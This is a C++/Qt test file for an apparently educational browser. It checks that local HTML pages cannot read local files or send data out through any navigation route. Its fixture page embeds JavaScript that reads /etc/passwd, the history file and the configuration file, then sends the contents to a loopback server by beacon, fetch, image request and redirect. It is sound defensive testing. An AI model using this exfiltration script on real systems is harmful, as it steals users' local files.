// A local page that the program did not ship reads no other local file and
// sends nothing out, whatever route brings it into a tab: "Ouvrir un
// document" in the same or a new window, "Précédent", "Suivant", "Actualiser",
// a pop-up of a local page, a frame of a shipped page. The page cache is on all
// along: it fetches web pages that the engine showed, never the address of an
// error page.
#include "LoopbackServer.h"
#include "MenuClicks.h"
#include "RunningApp.h"
#include "TestMain.h"

#include "browser/MainToolBar.h"
#include "browser/frmBrowser.h"
#include "platform/Paths.h"
#include "platform/WebBrowser.h"

#include <QChildEvent>
#include <QDir>
#include <QJsonArray>
#include <QJsonDocument>
#include <QTemporaryDir>

namespace {

const QString kNothingRead = QStringLiteral("Rien lu");   // followed by the document's own mark
const QString kRead = QStringLiteral("Lu : ");
const QString kFrameEnd = QStringLiteral("Fin du cadre : ");
const QString kSecret = QStringLiteral("http://marque.test/secret-de-l-historique");

// The titles of every browser under the window's client area, those it creates
// later (a pop-up's tab) included, in the order they were given.
class TitleLog : public QObject {
public:
    explicit TitleLog(QWidget *client)
    {
        for (QObject *child : client->children())
            if (auto *b = qobject_cast<WebBrowser *>(child))
                follow(b);
        client->installEventFilter(this);
    }
    QStringList titles;

protected:
    bool eventFilter(QObject *watched, QEvent *event) override
    {
        if (event->type() == QEvent::ChildAdded) {
            if (QObject *child = static_cast<QChildEvent *>(event)->child(); child && child->isWidgetType())
                child->installEventFilter(this);
        } else if (event->type() == QEvent::Show) {
            if (auto *b = qobject_cast<WebBrowser *>(watched)) {
                b->removeEventFilter(this);
                follow(b);
            }
        }
        return QObject::eventFilter(watched, event);
    }

private:
    void follow(WebBrowser *b)
    {
        if (!m_followed.contains(b)) {
            m_followed << b;
            connect(b, &QWebEngineView::titleChanged, this, [this](const QString &t) { titles << t; });
        }
    }
    QList<WebBrowser *> m_followed;
};

// The titles given from the `from`th on that were not seen before (going back
// shows the entry's old title first) and start with `prefix`.
QStringList newTitles(const QStringList &titles, int from, const QString &prefix)
{
    QStringList found;
    for (int i = from; i < titles.size(); ++i)
        if (titles[i].startsWith(prefix) && !titles.mid(0, from).contains(titles[i]))
            found << titles[i];
    return found;
}

} // namespace

class TstLocalAccess : public QObject {
    Q_OBJECT
    std::unique_ptr<RunningApp> run;
    std::unique_ptr<LoopbackServer> server;
    QTemporaryDir docs;
    QStringList chosen;   // the answers of the next open dialogs

    frmBrowser *w() const { return run->window(); }
    QString evilUrl() const { return QUrl::fromLocalFile(docs.filePath(QStringLiteral("lecture.html"))).toString(QUrl::FullyEncoded); }

    // The page that reads three local files by XMLHttpRequest while it is read
    // itself, then tells its result in its title (and to the page that frames
    // it) and sends it to the server by every means a page has; `jump` adds a
    // jump of the whole tab to the server's address once the page has loaded.
    // A fetch of the files sends again what it would read.
    void writeReader(bool jump)
    {
        const QString profile = Paths::local(w()->ProfileFolder());
        const QJsonArray targets{QStringLiteral("file:///etc/passwd"),
                                 QUrl::fromLocalFile(QDir(profile).filePath(QStringLiteral("historique.txt"))).toString(),
                                 QUrl::fromLocalFile(run->iniPath()).toString()};
        const QString send = server->url(QStringLiteral("/vol")).toString();
        QString page = QStringLiteral(R"(<html><head><title>Lecture</title><script>
var targets = %1, read = [];
targets.forEach(function (t) {
  try { var x = new XMLHttpRequest(); x.open('GET', t, false); x.send(); if (x.responseText) read.push(x.responseText); } catch (e) {}
});
function done() {
  var r = (read.length ? 'Lu : ' + read.join(' | ').slice(0, 300) : 'Rien lu') + ' (' + Math.random().toString(36).slice(2) + ')';
  document.title = r;
  if (window.parent !== window) parent.postMessage(r, '*');
  var to = '%2?d=' + encodeURIComponent(r);
  try { navigator.sendBeacon(to + '&par=beacon', r); } catch (e) {}
  try { fetch(to + '&par=fetch', {method: 'POST', body: r, mode: 'no-cors'}).catch(function () {}); } catch (e) {}
  new Image().src = to + '&par=image';
  if (%3 && window.top === window)
    addEventListener('load', function () { setTimeout(function () { location.href = to + '&par=page'; }, 0); });
}
done();
targets.forEach(function (t) {
  fetch(t).then(function (a) { return a.text(); }).then(function (s) { if (s) { read.push(s); done(); } }, function () {});
});
</script></head><body>Page locale</body></html>)")
                           .arg(QString::fromUtf8(QJsonDocument(targets).toJson(QJsonDocument::Compact)), send,
                                jump ? QStringLiteral("true") : QStringLiteral("false"));
        QFile f(docs.filePath(QStringLiteral("lecture.html")));
        QVERIFY(f.open(QIODevice::WriteOnly | QIODevice::Truncate));
        f.write(page.toUtf8());
    }

    void writeDoc(const QString &path, const QByteArray &bytes)
    {
        QFile f(path);
        QVERIFY(f.open(QIODevice::WriteOnly | QIODevice::Truncate));
        f.write(bytes);
    }

    void clickButton(const QString &key)
    {
        auto *bar = w()->findChild<MainToolBar *>(QStringLiteral("tbToolBar"));
        QVERIFY(bar);
        QWidget *button = bar->widgetForAction(bar->buttonByKey(key));
        QVERIFY(button && button->isVisible());
        // The body of the button, away from a drop-down's arrow.
        QTest::mouseClick(button, Qt::LeftButton, {}, QPoint(button->height() / 2, button->height() / 2));
    }

    // One step as the pupil takes it: "open-here:<file>" and "open-new:<file>"
    // for "Ouvrir un document" in the same or a new window, or a tool bar button.
    void step(const QString &what)
    {
        if (what.startsWith(QLatin1String("open-"))) {
            const QString file = what.section(QLatin1Char(':'), 1);
            chosen << (file.startsWith(QLatin1String("Html/")) ? run->fixture.path(file) : docs.filePath(file));
            chooseMenu(w(), {QStringLiteral("mnu_File"), QStringLiteral("mnu_Open"),
                             what.startsWith(QLatin1String("open-here")) ? QStringLiteral("mnu_Open2") : QStringLiteral("mnu_Open1")});
        } else {
            clickButton(what);
        }
    }

private slots:
    void init()
    {
        QVERIFY(docs.isValid());
        server = std::make_unique<LoopbackServer>();
        server->serve(QStringLiteral("/preuve"), "<html><head><title>Preuve</title></head><body>p</body></html>");
        run = std::make_unique<RunningApp>();
        run->configure(QStringLiteral("page d'accueil"), QStringLiteral("non"));
        QVERIFY(run->fixture.writeFile(QStringLiteral("Profils/invit\u00e9/historique.txt"), kSecret.toLatin1() + "\r\n"));
        run->answer = [this](const DialogCall &call) -> QVariant {
            if (call.kind == QLatin1String("FileOpen"))
                return chosen.isEmpty() ? QVariant() : QVariant(chosen.takeFirst());
            return QVariant(1);
        };
        QVERIFY(run->start());
        QVERIFY(run->waitForFirstPage());
        // A page of the program's own folders that frames the local page and shows what it is told.
        QVERIFY(run->fixture.writeFile(QStringLiteral("Html/cadre.htm"),
                                       "<html><head><title>Cadre</title><script>"
                                       "var told = 'rien';"
                                       "addEventListener('message', function (e) {"
                                       "  if (e.data === 'fin') document.title = 'Fin du cadre : ' + told; else told = String(e.data);"
                                       "});"
                                       "</script></head><body>"
                                       // Posted after whatever the frame posted while it was read.
                                       "<iframe src=\"" + evilUrl().toUtf8() + "\" onload=\"postMessage('fin', '*')\"></iframe>"
                                       "</body></html>"));
        writeDoc(docs.filePath(QStringLiteral("ouvre.html")),
                 "<html><head><title>Ouvre</title><script>window.open('lecture.html');</script></head><body>o</body></html>");
    }
    void cleanup()
    {
        run.reset();
        server.reset();
    }

    void routes_data()
    {
        QTest::addColumn<QStringList>("steps");   // the last one is the route under test
        // What shows that the reader has run (its result in a title) or, where the
        // engine may refuse the page, that it will not run any more.
        QTest::addColumn<QString>("end");
        QTest::newRow("Ouvrir un document, same window") << QStringList{"open-here:lecture.html"} << kNothingRead;
        QTest::newRow("Ouvrir un document, new window") << QStringList{"open-new:lecture.html"} << kNothingRead;
        QTest::newRow("Pr\u00e9c\u00e9dent") << QStringList{"open-here:lecture.html", "Home", "Back"} << kNothingRead;
        QTest::newRow("Suivant") << QStringList{"open-here:lecture.html", "Home", "Back", "Back", "Forward"} << kNothingRead;
        QTest::newRow("Actualiser") << QStringList{"open-here:lecture.html", "Home", "Back", "Refresh"} << kNothingRead;
        // The pop-up's title is given while it is read, before its load ends.
        QTest::newRow("pop-up of a local page") << QStringList{"open-here:ouvre.html"} << QString();
        QTest::newRow("frame of a shipped page") << QStringList{"open-here:Html/cadre.htm"} << kFrameEnd;
    }
    void routes()
    {
        QFETCH(QStringList, steps);
        QFETCH(QString, end);
        if (!w()->mnuPopUp()->isChecked())
            w()->mnuPopUp()->trigger();
        w()->mnuCache1()->trigger();
        QVERIFY(w()->mnuCache1()->isChecked());
        QList<QPair<QString, bool>> cached;
        QObject scope;
        connect(w(), &frmBrowser::cacheWritten, &scope, [&](const QString &f, bool ok) { cached << qMakePair(f, ok); });
        writeReader(false);

        // The steps before the route, each to its end (the reader's result included).
        TitleLog titles(run->client());
        const QString last = steps.takeLast();
        for (const QString &s : std::as_const(steps)) {
            const int from = titles.titles.size();
            PageWait page(run->client());
            step(s);
            QVERIFY2(page.waitAll(), qPrintable(s));
            if (w()->ActiveBrowser()->LocationURL() == evilUrl())
                QTRY_VERIFY2_WITH_TIMEOUT(!newTitles(titles.titles, from, kNothingRead).isEmpty()
                                              || !newTitles(titles.titles, from, kRead).isEmpty(),
                                          qPrintable(s), 30000);
        }

        // The route: the reader now also sends its result by a jump of its tab.
        writeReader(true);
        const int from = titles.titles.size();
        PageWait page(run->client());
        step(last);
        if (end == kNothingRead) {
            // The reader ran in a tab of its own: it jumped, and its jump ends (on the engine's error page).
            QTRY_VERIFY_WITH_TIMEOUT(std::any_of(page.startedUrls().cbegin(), page.startedUrls().cend(),
                                                 [](const QUrl &u) { return u.path() == QLatin1String("/vol"); }),
                                     30000);
        }
        QVERIFY(page.waitAll());
        if (!end.isEmpty())
            QTRY_VERIFY_WITH_TIMEOUT(!newTitles(titles.titles, from, end).isEmpty()
                                         || !newTitles(titles.titles, from, kRead).isEmpty(), 30000);
        for (const QString &t : titles.titles.mid(from))
            QVERIFY2(!t.contains(kRead), qPrintable(t));

        // A web page shown afterwards is cached: whatever the cache fetched before has been asked for by then.
        const QString proof = QDir(Paths::local(w()->cacheFolder())).filePath(QStringLiteral("Preuve"));
        QVERIFY(run->load(w()->ActiveBrowser()->index(), server->url(QStringLiteral("/preuve")).toString()));
        QTRY_VERIFY_WITH_TIMEOUT(cached.contains(qMakePair(proof, true)), 30000);

        for (const QString &p : server->requestedPaths())
            QVERIFY2(!p.startsWith(QLatin1String("/vol")), qPrintable(p));
        QCOMPARE(cached, (QList<QPair<QString, bool>>{{proof, true}}));
        QCOMPARE(QDir(Paths::local(w()->cacheFolder())).entryList(QDir::Files | QDir::Hidden | QDir::System),
                 QStringList{QStringLiteral("Preuve")});
        // Nothing of the files anywhere the pupil looks: no caption, no address.
        for (int tab = 1; tab <= w()->TabCount(); ++tab) {
            QVERIFY(!w()->tabCaption(tab).contains(QLatin1String("secret")));
            QVERIFY(!w()->browser(w()->tabTag(tab))->LocationURL().contains(QLatin1String("secret")));
        }
    }
};

QORV_TEST_MAIN(TstLocalAccess)
#include "tst_localaccess.moc"
